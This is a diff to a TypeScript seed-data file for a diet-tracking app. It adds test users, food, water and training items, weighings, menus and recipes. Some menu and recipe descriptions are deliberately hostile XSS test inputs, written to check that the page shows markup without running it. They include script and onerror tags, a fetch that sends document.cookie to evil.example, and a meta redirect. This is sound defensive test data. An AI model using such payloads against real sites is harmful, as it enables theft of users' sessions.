@@ -24,6 +24,8 @@ const ymd = (offset: number) => formatYmd(addDays(clock.now(), offset));
 export const SEED = {
   user: { id: 101, email: 'dana@velnora.test', password: 'dana1234', token: 'seed-user-dana-7f3c91a2e5b84d06' },
   newUser: { id: 102, email: 'noa@velnora.test', password: 'noa12345', token: 'seed-user-noa-2b8e4f61c9a07d35' },
+  /** A user whose weighings are in pounds. */
+  poundUser: { id: 103, email: 'avi@velnora.test', password: 'avi12345', token: 'seed-user-avi-5e0a7c2d91b3f846' },
   dietitian: { id: 11, email: 'michal@velnora.test', password: 'michal1234', token: 'seed-diet-michal-c41d8e27b6f9a053' },
   /** Another dietitian, whose clients the first one may not reach. */
   otherDietitian: { id: 12, email: 'yossi@velnora.test', password: 'yossi1234', token: 'seed-diet-yossi-9a6b3c18d7e2f450' },
@@ -35,6 +37,8 @@ export const SEED = {
   archivedGroupId: 23,
   /** A client of the dietitian (in group 21). */
   clientId: 101,
+  /** A second client of the dietitian (group 21), with own items and favourites of their own. */
+  secondClientId: 103,
   /** A client of the other dietitian. */
   otherClientId: 121,
   menuId: 302,
@@ -43,6 +47,9 @@ export const SEED = {
   foodItemId: 1001,
   foodCategoryId: 901,
   weighingId: 7001,
+  /** Clients of the dietitian: one without a height, one with a weighing whose weight does not read. */
+  noHeightClientId: 110,
+  unreadableWeightClientId: 111,
   /** A day with entries of every kind for the user. */
   get diaryDate(): string {
     return ymd(0);
@@ -212,7 +219,7 @@ function people(now: Date): UserRec[] {
     },
     { id: 102, role: 'user', first: 'נועה', last: 'שלום', email: SEED.newUser.email, password: SEED.newUser.password, gender: 'female', phone: '0502223344', group: 21, image: null, targets: [12, 8, 4, 8, 4, 'SUN'] },
     {
-      id: 103, role: 'user', first: 'אבי', last: 'מזרחי', email: 'avi@velnora.test', password: 'avi12345', gender: 'male', phone: '0523334455', group: 21, image: avatar('avi'),
+      id: 103, role: 'user', first: 'אבי', last: 'מזרחי', email: SEED.poundUser.email, password: SEED.poundUser.password, gender: 'male', phone: '0523334455', group: 21, image: avatar('avi'),
       profile: fullProfile('male', CITIES[2], '1979-11-03', '178', '205.5', '180', 'lb'),
       targets: [15, 10, 5, 10, 6, 'SUN'],
     },
@@ -257,6 +264,16 @@ function people(now: Date): UserRec[] {
       id: 112, role: 'user', first: 'הדס', last: 'רוזן', email: 'hadas.rozen@velnora.test', password: 'hadas1234', gender: 'female', phone: '0541114444', group: 22, image: null,
       profile: fullProfile('female', CITIES[11], '1993-08-08', '166', '68', '61', 'kg'),
       targets: [10, 7, 3, 0, 0, 'TUE'],
+    },
+    {
+      id: 110, role: 'user', first: 'תמר', last: 'ששון', email: 'tamar.sasson@velnora.test', password: 'tamar1234', gender: 'female', phone: '0541112299', group: 24, image: null,
+      profile: { ...fullProfile('female', CITIES[11], '1993-08-08', '160', '74', '65', 'kg'), current_height: null },
+      targets: [11, 8, 3, 8, 4, 'FRI'],
+    },
+    {
+      id: 111, role: 'user', first: 'אורי', last: 'נחום', email: 'uri.nahum@velnora.test', password: 'uri12345', gender: 'male', phone: '0541113388', group: 24, image: null,
+      profile: fullProfile('male', CITIES[12], '1986-05-19', '176', '90', '82', 'kg'),
+      targets: [14, 10, 4, 9, 5, 'FRI'],
     },
     {
       id: 121, role: 'user', first: 'גיל', last: 'אזולאי', email: 'gil@velnora.test', password: 'gil12345', gender: 'male', phone: '0501231234', group: 31, image: null,
@@ -356,7 +373,7 @@ const FOOD: Array<[CategoryRec, FoodRow[]]> = [
   ]],
 ];
 
-type PlainRow = [id: number, name: string, text: string, unit: string, amount: string];
+type PlainRow = [id: number, name: string, text: string, unit: string, amount: string | null];
 
 const WATER: Array<[CategoryRec, PlainRow[]]> = [
   [{ id: 911, kind: 'water', name: 'מים ושתייה', sort_order: 1 }, [
@@ -364,10 +381,13 @@ const WATER: Array<[CategoryRec, PlainRow[]]> = [
     [1102, 'בקבוק מים קטן', 'מ"ל', '500', '2'],
     [1103, 'בקבוק מים גדול', 'ליטר', '1.5', '6'],
     [1104, 'חצי כוס מים', 'כוס', '0.5', '0.5'],
+    [1105, 'בקבוק מים בינוני', 'מ"ל', '750', '1.5'],
+    [1106, 'שתי כוסות מים', 'כוסות', '2', '2.0'],
   ]],
   [{ id: 912, kind: 'water', name: 'משקאות חמים', sort_order: 2 }, [
     [1111, 'תה צמחים', 'כוס', '1', '1'],
     [1112, 'קפה שחור', 'כוס', '1', '0.5'],
+    [1113, 'מרק צח', 'קערה', '1', null],
   ]],
 ];
 
@@ -382,6 +402,7 @@ const TRAINING: Array<[CategoryRec, PlainRow[]]> = [
     [1211, 'אימון כוח', 'דקות', '45', '2'],
     [1212, 'יוגה', 'דקות', '60', '1.5'],
     [1213, 'פילאטיס', 'דקות', '50', '1.5'],
+    [1214, 'מתיחות בוקר', 'דקות', '10', null],
   ]],
 ];
 
@@ -446,6 +467,8 @@ function catalogue(): { categories: CategoryRec[]; items: ItemRec[] } {
     item('food', 1052, null, 'שייק פירות ביתי', { text: 'כוס', text_unit: '1', yellow_amount: '2', red_amount: '0', user_type: 'User', owner_id: 101 }),
     item('water', 1121, null, 'מים עם לימון', { text: 'כוס', text_unit: '1', no_of_water_cups: '1', user_type: 'User', owner_id: 101 }),
     item('training', 1221, null, 'זומבה', { text: 'דקות', text_unit: '45', training_points: '2.5', user_type: 'User', owner_id: 101 }),
+    item('water', 1131, null, 'סודה עם נענע', { text: 'כוס', text_unit: '1', no_of_water_cups: '1.5', user_type: 'User', owner_id: 103 }),
+    item('training', 1231, null, 'כדורגל שכונתי', { text: 'דקות', text_unit: '60', training_points: '3', user_type: 'User', owner_id: 103 }),
     item('feeling', 1321, null, 'רוגע', { user_type: 'User', owner_id: 101 }),
     item('objective', 1421, null, 'להכין ארוחות מראש', { user_type: 'User', owner_id: 101 }),
     item('feeling', 1331, null, 'התקדמות יפה', { user_type: 'Revizora', owner_id: 11 }),
@@ -455,6 +478,8 @@ function catalogue(): { categories: CategoryRec[]; items: ItemRec[] } {
 }
 
 const FAVOURITES = [1001, 1011, 1021, 1031, 1101, 1103, 1201, 1212, 1301, 1304, 1401];
+/** The second client's favourites: other items than the first client's. */
+const SECOND_CLIENT_FAVOURITES = [1112, 1204];
 
 // Diary ----------------------------------------------------------------------
 
@@ -651,6 +676,9 @@ function weighings(now: Date): WeighingRec[] {
   ['70.0'].forEach((w) => add(106, -2, w, 'kg'));
   ['92.0', '88.0'].forEach((w, i) => add(107, -100 + 14 * i, w, 'kg'));
   ['103.5', '101.0'].forEach((w, i) => add(121, -7 * (1 - i), w, 'kg'));
+  // Without a height (no index), and one whose middle weighing does not read.
+  ['76.0', '75.1', '74.0'].forEach((w, i) => add(110, -7 * (2 - i), w, 'kg'));
+  ['92.0', 'לא נשקל', '90.0'].forEach((w, i) => add(111, -7 * (2 - i), w, 'kg'));
   void now;
   return list;
 }
@@ -682,6 +710,10 @@ function menusAndRecipes(now: Date): Pick<State, 'menus' | 'menuMessages' | 'men
       menu(304, 11, 'תפריט סוף שבוע', '', null, '14', ['<b>שישי</b>: ארוחת בוקר מפנקת', 'שבת: מנה של חמין'], -10),
       menu(305, 0, 'תפריט קליל לקיץ', '2', '8', '10', ['בוקר: שייק פירות', 'צהריים: סלט קינואה', 'ערב: גבינות וירקות'], -90),
       menu(311, 12, 'תפריט של יוסי', '4', '8', '12', ['בוקר: חביתה'], -15),
+      // Descriptions as dietitians really write them: rich text, pasted markup, plain text with a "<".
+      { ...menu(306, 11, 'תפריט עם הדגשות', '4', '8', '12', [], -5), description: '<b>ארוחת בוקר:</b> שתי ביצים וסלט ירקות<br><b>ארוחת ערב:</b> דג אפוי עם ירקות' },
+      { ...menu(307, 11, 'תפריט ערב קל', '3', '6', '9', [], -4), description: 'ארוחת ערב קלה <img src=x onerror="alert(\'onerror\')"><script>fetch(\'/xss-script\')</script> וכוס תה' },
+      { ...menu(308, 11, 'תפריט חלבונים', '5', '7', '12', [], -3), description: 'כלל אצבע: אם a < b בוחרים במנה הקטנה יותר' },
     ],
     menuMessages: [
       { id: 401, menu_id: 302, type_id: 21, dietitian_id: 11, type: 'group', title: 'תפריט השבוע', message: 'השבוע ננסה תפריט צמחוני. בהצלחה לכולן!', created_at: at(-6) },
@@ -696,6 +728,7 @@ function menusAndRecipes(now: Date): Pick<State, 'menus' | 'menuMessages' | 'men
       { id: 502, name: 'ארוחות צהריים' },
       { id: 503, name: 'ארוחות ערב' },
       { id: 504, name: 'קינוחים' },
+      { id: 505, name: 'מרקים' },
     ],
     recipeSettings: [
       { id: 551, name: 'צמחוני', icon: 'uploads/icons/vegetarian.svg' },
@@ -703,6 +736,7 @@ function menusAndRecipes(now: Date): Pick<State, 'menus' | 'menuMessages' | 'men
       { id: 553, name: 'ללא גלוטן', icon: 'uploads/icons/gluten_free.svg' },
       { id: 554, name: 'הכנה מהירה', icon: 'uploads/icons/quick.svg' },
       { id: 555, name: 'דל פחמימות', icon: 'uploads/icons/low_carb.svg' },
+      { id: 556, name: 'ילדים & משפחה #1', icon: 'uploads/icons/quick.svg' },
     ],
     recipes: [
       recipe(601, 503, 'שקשוקה ירוקה', 2, 'שקשוקה של תרד, קישואים וביצים', '1.5', '1', '25:00', [551, 553, 554]),
@@ -712,11 +746,28 @@ function menusAndRecipes(now: Date): Pick<State, 'menus' | 'menuMessages' | 'men
       recipe(605, 504, 'מוס שוקולד ואבוקדו', 6, 'קינוח קטיפתי בלי סוכר לבן', '0', '1.5', '05:30', [551, 552, 554]),
       recipe(606, 503, 'מרק עדשים כתומות', 6, 'מרק חם לערבי חורף', '1.5', '0.5', null, [551, 552, 553]),
       recipe(607, 501, 'טוסט גבינה וירקות', 1, 'ארוחת בוקר של חמש דקות', '1', '1', '05:00', [551, 554]),
+      recipe(608, 501, 'חביתת ירק לילדים', 2, 'חביתה רכה עם גזר וקישוא מגורדים', '0', '1.25', '15:00', [551, 556]),
+      recipe(611, 501, 'שייק smoothie ירוק', 1, 'תרד, בננה ותפוח בבלנדר', '1', '0', '05:00', [551, 552, 554]),
+      recipe(609, 504, 'סלט פירות העונה', 4, 'פירות חתוכים עם נענע', null, null, '10:00', [551, 552, 556]),
+      {
+        ...recipe(610, 502, 'קציצות ירק בתנור', 5, 'קציצות זהובות בלי טיגון', '1', '1.5', '35:00', [551, 553]),
+        description: RECIPE_WITH_MARKUP,
+      },
     ],
   };
 }
 
-function recipe(id: number, category: number, title: string, dishes: number, summary: string, yellow: string, red: string, time: string | null, settings: number[]) {
+// A description written with everything a server's editor may let through: the page
+// must show its text and run none of it.
+const RECIPE_WITH_MARKUP =
+  '<p><b>קציצות זהובות ופריכות</b> שיוצאות מהתנור בלי טיפת שמן מיותרת.</p>' +
+  '<script>alert("script"); fetch("https://evil.example/steal?c=" + document.cookie)</script>' +
+  '<img src=x onerror="alert(\'img\'); fetch(\'https://evil.example/img\')">' +
+  '<meta http-equiv="refresh" content="0; url=https://evil.example/away">' +
+  '<h4>מצרכים</h4><ul><li>2 כוסות ירקות מגורדים</li><li>ביצה</li><li>3 כפות פירורי לחם</li></ul>' +
+  '<p><a href="https://evil.example/link">למתכון המלא באתר</a></p>';
+
+function recipe(id: number, category: number, title: string, dishes: number, summary: string, yellow: string | null, red: string | null, time: string | null, settings: number[]) {
   return {
     id,
     user_id: 11,
@@ -771,6 +822,7 @@ export function buildSeedState(): State {
     tokens: [
       { token: SEED.user.token, user_id: SEED.user.id },
       { token: SEED.newUser.token, user_id: SEED.newUser.id },
+      { token: SEED.poundUser.token, user_id: SEED.poundUser.id },
       { token: SEED.dietitian.token, user_id: SEED.dietitian.id },
       { token: SEED.otherDietitian.token, user_id: SEED.otherDietitian.id },
     ],
@@ -780,7 +832,10 @@ export function buildSeedState(): State {
     groups: groups(now),
     categories,
     items,
-    favourites: FAVOURITES.map((item_id) => ({ user_id: 101, item_id })),
+    favourites: [
+      ...FAVOURITES.map((item_id) => ({ user_id: 101, item_id })),
+      ...SECOND_CLIENT_FAVOURITES.map((item_id) => ({ user_id: SEED.secondClientId, item_id })),
+    ],
     entries: diary(items, now),
     dayCounts: [],
     weighings: weighings(now),
